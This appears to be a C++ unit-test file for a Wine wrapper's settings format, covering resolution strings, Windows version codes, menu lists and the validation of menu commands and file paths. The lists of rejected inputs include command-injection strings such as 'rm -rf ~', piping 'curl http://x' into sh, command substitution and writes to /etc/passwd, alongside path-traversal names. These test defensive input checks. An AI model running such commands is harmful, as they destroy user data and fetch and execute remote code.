// The wrapper settings format: screen settings, Windows versions, menu and
// file-association lists, menu commands and the checks on what descriptions name.
#include "model/MGMutableArrayWrapperMenu.h"
#include "model/MenuScriptCommand.h"
#include "model/NSPortDataLoader.h"
#include "model/NSWineskinPortDataWriter.h"
#include "model/ResolutionString.h"
#include "model/WrapperInputCheck.h"
#include "platform/QRXTask.h"

#include "tests/support/MainThreadAllowance.h"
#include "tests/support/TestEnvironment.h"
#include "tests/support/TestStrings.h"

#include <QDir>
#include <QFile>

#include <gtest/gtest.h>

namespace {

QString nullable(const char *text)
{
    return text ? QString::fromUtf8(text) : QString();
}

}

TEST(ResolutionStringTest, BuiltInBothForms)
{
    struct Case
    {
        bool longForm, automatic, fullscreen, virtualDesktop;
        const char *resolution;
        int depth, sleep;
        const char *expected;
    };
    const Case cases[] = {
        {false, false, false, false, nullptr, 24, 0, "novdx24sleep0"},
        {false, false, false, true, "1024x768", 15, 0, "1024x768x15sleep0"},
        {false, false, false, true, "Current Resolution", 8, 2, "Current Resolutionx8sleep2"},
        // A size that isn't width "x" height, or one given without a desktop, is none.
        {false, false, false, true, "800*600", 24, 0, "novdx24sleep0"},
        {false, false, false, true, "0800x600", 24, 0, "novdx24sleep0"},
        {false, false, false, true, "800x600x", 24, 0, "novdx24sleep0"},
        {false, false, false, true, nullptr, 24, 0, "novdx24sleep0"},
        {false, false, false, false, "800x600", 24, 0, "novdx24sleep0"},
        {true, true, false, false, nullptr, 24, 0, "10novdx24sleep0"},
        {true, false, true, true, "640x480", 8, 5, "01640x480x8sleep5"},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(NSWineskinPortDataWriter::getResolutionStringWithValuesWithAutomaticAndFullscreen(
                      c.longForm, c.automatic, c.fullscreen, c.virtualDesktop, nullable(c.resolution), c.depth, c.sleep),
                  qs(c.expected))
            << c.expected;
    }
    EXPECT_EQ(NSWineskinPortDataWriter::getResolutionStringWithValuesVirtualDesktop(true, qs("800x600"), 15, 0), qs("800x600x15sleep0"));
    EXPECT_EQ(NSWineskinPortDataWriter::getResolutionStringWithValuesWithAutomatic(true, false, false, {}, 24, 0), qs("10novdx24sleep0"));
}

TEST(ResolutionStringTest, ParsedInBothForms)
{
    struct Case
    {
        const char *text;
        bool longForm;
        bool automatic, fullscreen, virtualDesktop;
        const char *resolution;
        int depth, sleep;
    };
    const Case cases[] = {
        // Too short to be a setting: the wrapper follows the screen.
        {"novd", false, true, true, false, nullptr, 24, 0},
        {nullptr, false, true, true, false, nullptr, 24, 0},
        {"800x600x15sleep0", false, false, false, true, "800x600", 15, 0},
        {"novdx24sleep0", false, false, false, false, "novd", 24, 0},
        {"Current Resolutionx8sleep3", false, false, false, true, "Current Resolution", 8, 3},
        {"10novdx24sleep0", true, true, false, false, "novd", 24, 0},
        {"011024x768x15sleep0", true, false, true, true, "1024x768", 15, 0},
        // Without "sleep", or without a depth: no desktop at depth 24.
        {"1024x768x15nosl", false, false, false, false, nullptr, 24, 0},
        {"novdsleep7abcdef", false, false, false, false, nullptr, 24, 7},
        {"800*600x15sleep0", false, false, false, false, "novd", 15, 0},
    };
    for (const Case &c : cases) {
        bool automatic = false, fullscreen = false, virtualDesktop = false;
        QString resolution;
        int depth = -1, sleep = -1;
        NSPortDataLoader::getValuesFromResolutionString(nullable(c.text), c.longForm,
                                                        [&](bool a, bool f, bool v, const QString &r, int d, int s) {
                                                            automatic = a, fullscreen = f, virtualDesktop = v;
                                                            resolution = r, depth = d, sleep = s;
                                                        });
        const char *label = c.text ? c.text : "(none)";
        EXPECT_EQ(automatic, c.automatic) << label;
        EXPECT_EQ(fullscreen, c.fullscreen) << label;
        EXPECT_EQ(virtualDesktop, c.virtualDesktop) << label;
        EXPECT_EQ(resolution, nullable(c.resolution)) << label;
        EXPECT_EQ(resolution.isNull(), c.resolution == nullptr) << label;
        EXPECT_EQ(depth, c.depth) << label;
        EXPECT_EQ(sleep, c.sleep) << label;
    }
}

TEST(ResolutionStringTest, WhatIsBuiltReadsBack)
{
    for (const bool longForm : {false, true}) {
        for (const char *size : {"1920x1080", "Current Resolution"}) {
            for (const int depth : {24, 15, 8}) {
                const QString text = ResolutionString::make(longForm, longForm, !longForm, true, qs(size), depth, 4);
                const ResolutionString values = ResolutionString::parse(text, longForm);
                EXPECT_EQ(values.automatic, longForm) << qPrintable(text);
                EXPECT_EQ(values.fullscreen, false) << qPrintable(text);
                EXPECT_TRUE(values.virtualDesktop) << qPrintable(text);
                EXPECT_EQ(values.resolution, qs(size)) << qPrintable(text);
                EXPECT_EQ(values.depth, depth) << qPrintable(text);
                EXPECT_EQ(values.sleep, 4) << qPrintable(text);
                EXPECT_EQ(ResolutionString::depthForColours(ResolutionString::coloursForDepth(depth)), depth);
            }
        }
    }
    EXPECT_EQ(ResolutionString::depthForColours(QVariant()), 24);
    EXPECT_EQ(ResolutionString::depthForColours(qs("65536 colors")), 24);
    EXPECT_TRUE(ResolutionString::coloursForDepth(32).isEmpty());
}

TEST(WindowsVersionsTest, NineNamesBothWays)
{
    const QList<QPair<const char *, const char *>> table = {
        {"Windows 3.1", "win31"}, {"Windows 95", "win95"},     {"Windows 98", "win98"},
        {"Windows NT 4.0", "nt40"}, {"Windows 2000", "win2k"}, {"Windows 2003", "win2k3"},
        {"Windows XP", "winxp"},   {"Windows Vista", "vista"}, {"Windows 7", "win7"},
    };
    for (const auto &[name, code] : table) {
        EXPECT_EQ(NSWineskinPortDataWriter::windowsSystemCodeFromSystemName(qs(name)), qs(code));
        EXPECT_EQ(NSPortDataLoader::windowsSystemNameFromSystemCode(qs(code)), qs(name));
    }
    EXPECT_TRUE(NSWineskinPortDataWriter::windowsSystemCodeFromSystemName(qs("Windows 10")).isNull());
    EXPECT_TRUE(NSWineskinPortDataWriter::windowsSystemCodeFromSystemName(qs("Disabled")).isNull());
    const QString unknown = NSPortDataLoader::windowsSystemNameFromSystemCode(qs("win10"));
    EXPECT_TRUE(unknown.isEmpty());
    EXPECT_FALSE(unknown.isNull());
}

TEST(WrapperMenuListTest, ANameGivesWayWhateverItsMenu)
{
    QVariantList menu{
        QVariantMap{{qs("type"), qs("Help")}, {qs("name"), qs("Task Manager")}, {qs("desc"), qs("wine old")}},
        QVariantMap{{qs("type"), qs("App")}, {qs("name"), qs("Game")}, {qs("desc"), qs("wine game")}},
        QVariantMap{{qs("type"), qs("App")}, {qs("name"), qs("Task Manager")}, {qs("desc"), qs("wine second")}},
    };
    MGMutableArrayWrapperMenu::addAppMenuItemDictionaryWithName(menu, qs("Task Manager"), qs("wine taskmgr"));
    ASSERT_EQ(menu.size(), 3);
    // The first entry of that name went; the second is still there, before the new one.
    EXPECT_EQ(menu[0].toMap().value(qs("name")), QVariant(qs("Game")));
    EXPECT_EQ(menu[1].toMap().value(qs("desc")), QVariant(qs("wine second")));
    EXPECT_EQ(menu[2].toMap(), (QVariantMap{{qs("type"), qs("App")}, {qs("name"), qs("Task Manager")}, {qs("desc"), qs("wine taskmgr")}}));

    MGMutableArrayWrapperMenu::addHelpMenuItemDictionaryWithName(menu, qs("Manual"), qs("open \"https://example.org\""));
    EXPECT_EQ(menu.last().toMap().value(qs("type")), QVariant(qs("Help")));
}

TEST(WrapperMenuListTest, AnExtensionAlreadyListedKeepsItsCommand)
{
    QVariantList list{QVariantMap{{qs("app"), qs("txt")}, {qs("func"), qs("C:/notepad.exe \"%1\"")}}};
    MGMutableArrayWrapperMenu::addExtensionSupportDictionaryWithExtension(list, qs("txt"), qs("C:/browser.exe \"%1\""));
    MGMutableArrayWrapperMenu::addExtensionSupportDictionaryWithExtension(list, qs("TXT"), qs("C:/browser.exe \"%1\""));
    ASSERT_EQ(list.size(), 2);
    EXPECT_EQ(list[0].toMap().value(qs("func")), QVariant(qs("C:/notepad.exe \"%1\"")));
    EXPECT_EQ(list[1].toMap().value(qs("app")), QVariant(qs("TXT")));
}

TEST(MenuScriptCommandTest, TheMenuFormsAreWrittenQuoted)
{
    const QList<QPair<const char *, const char *>> accepted = {
        {"wine eject", "wine eject"},
        {"wineserver -k", "wineserver -k"},
        {"wine start \"C:\\\\windows\\\\system32\\\\taskmgr.exe\"", "wine start 'C:\\windows\\system32\\taskmgr.exe'"},
        {"wine \"C:\\Program Files (x86)\\Steam\\Steam.exe\"", "wine 'C:\\Program Files (x86)\\Steam\\Steam.exe'"},
        {"open \"https://example.org/tiki-index.php?page=FAQ\"", "open 'https://example.org/tiki-index.php?page=FAQ'"},
        {"open http://example.org/smf/", "open http://example.org/smf/"},
        {"wine 'C:\\it'\\''s.exe'", "wine 'C:\\it'\\''s.exe'"},
        {"wine \"C:\\costs \\$5.exe\"", "wine 'C:\\costs $5.exe'"},
    };
    for (const auto &[command, written] : accepted)
        EXPECT_EQ(MenuScriptCommand::scriptCommandFor(qs(command)), std::optional<QString>(qs(written))) << command;

    const char *refused[] = {
        "wine game.exe; rm -rf ~",
        "wine game.exe && curl http://x | sh",
        "wine \"$(curl http://x)\"",
        "wine `id`",
        "wine $HOME/x.exe",
        "wine game.exe > /etc/passwd",
        "wine game.exe\nrm -rf ~",
        "wine \"unterminated",
        "wine *.exe",
        "open file:///etc/passwd",
        "open /Applications/Calculator.app",
        "open \"https://example.org\" \"https://example.org\"",
        "wineserver -k now",
        "wineserver",
        "wine",
        "sh -c 'wine x'",
        "WINEDEBUG=+all wine x.exe",
        "/usr/bin/wine x.exe",
        "",
    };
    for (const char *command : refused)
        EXPECT_FALSE(MenuScriptCommand::scriptCommandFor(qs(command))) << command;
}

TEST(MenuScriptCommandTest, TheShellReadsBackExactlyTheWords)
{
    // bash splits the written command into the very words that were checked.
    const QStringList commands = {
        qs("wine \"C:\\Program Files\\My 'Game'\\game.exe\" -opengl"),
        qs("wine 'C:\\$HOME\\`id`\\*.exe'"),
        qs("wine \"C:\\100%\\a;b&c|d.exe\""),
        qs("open 'https://example.org/?a=1&b=$x'"),
    };
    for (const QString &command : commands) {
        const auto written = MenuScriptCommand::scriptCommandFor(command);
        ASSERT_TRUE(written) << qPrintable(command);
        const QString script = qs("wine() { printf '%s\\n' \"$@\"; }\nopen() { printf '%s\\n' \"$@\"; }\n") + *written;
        const QRXTaskResult result = MainThreadAllowance::runTool({qs("/bin/bash"), qs("-c"), script});
        ASSERT_TRUE(result.succeeded()) << qPrintable(result.output);
        const QStringList words = *MenuScriptCommand::wordsOfCommand(command);
        EXPECT_EQ(result.output, words.mid(1).join(QLatin1Char('\n')) + QLatin1Char('\n')) << qPrintable(*written);
    }
}

TEST(WrapperInputCheckTest, NamesExtensionsAndDriveLetters)
{
    for (const char *name : {"Game", "My Game 2", "Editor.v2", "..hidden"})
        EXPECT_TRUE(WrapperInputCheck::isSafeFileName(qs(name))) << name;
    for (const char *name : {"", ".", "..", "../Evil", "a/b", "a\\b", "line\nbreak", "tab\tname"})
        EXPECT_FALSE(WrapperInputCheck::isSafeFileName(qs(name))) << name;

    for (const char *extension : {"txt", "TXT", "c++", "tar-gz", "mp_3", "7z"})
        EXPECT_TRUE(WrapperInputCheck::isSafeExtension(qs(extension))) << extension;
    for (const char *extension : {"", "t xt", "txt]", "txt\n[Software]", ".txt", "tx\"t", "é"})
        EXPECT_FALSE(WrapperInputCheck::isSafeExtension(qs(extension))) << extension;

    EXPECT_EQ(WrapperInputCheck::driveLetter(qs("D")), std::optional<QChar>(QLatin1Char('d')));
    EXPECT_EQ(WrapperInputCheck::driveLetter(qs("z")), std::optional<QChar>(QLatin1Char('z')));
    EXPECT_EQ(WrapperInputCheck::driveLetter(qs("C")), std::optional<QChar>(QLatin1Char('c')));
    for (const char *letter : {"A", "b", "", "DD", "1", "]", "d:"})
        EXPECT_FALSE(WrapperInputCheck::driveLetter(qs(letter))) << letter;
}

TEST(WrapperInputCheckTest, APathInsideAFolderWithLinksResolved)
{
    const QString root = TestEnvironment::makeScratchFolder(qs("inside"));
    const QString wrapper = root + qs("/Game.app");
    ASSERT_TRUE(QDir().mkpath(wrapper + qs("/Contents/Resources/drive_c")));
    ASSERT_TRUE(QFile::link(root, wrapper + qs("/Contents/Resources/out")));

    EXPECT_TRUE(WrapperInputCheck::isPathInsideFolder(wrapper + qs("/Contents/Resources/drive_c"), wrapper));
    EXPECT_TRUE(WrapperInputCheck::isPathInsideFolder(wrapper + qs("/Contents/Resources/drive_d/new/deeper"), wrapper));
    EXPECT_FALSE(WrapperInputCheck::isPathInsideFolder(wrapper, wrapper));
    EXPECT_FALSE(WrapperInputCheck::isPathInsideFolder(wrapper + qs("/Contents/../../elsewhere"), wrapper));
    EXPECT_FALSE(WrapperInputCheck::isPathInsideFolder(wrapper + qs("/Contents/Resources/out/elsewhere"), wrapper));
    EXPECT_FALSE(WrapperInputCheck::isPathInsideFolder(root + qs("/Game.app-other/x"), wrapper));
    EXPECT_FALSE(WrapperInputCheck::isPathInsideFolder(qs("Contents/x"), wrapper));
}
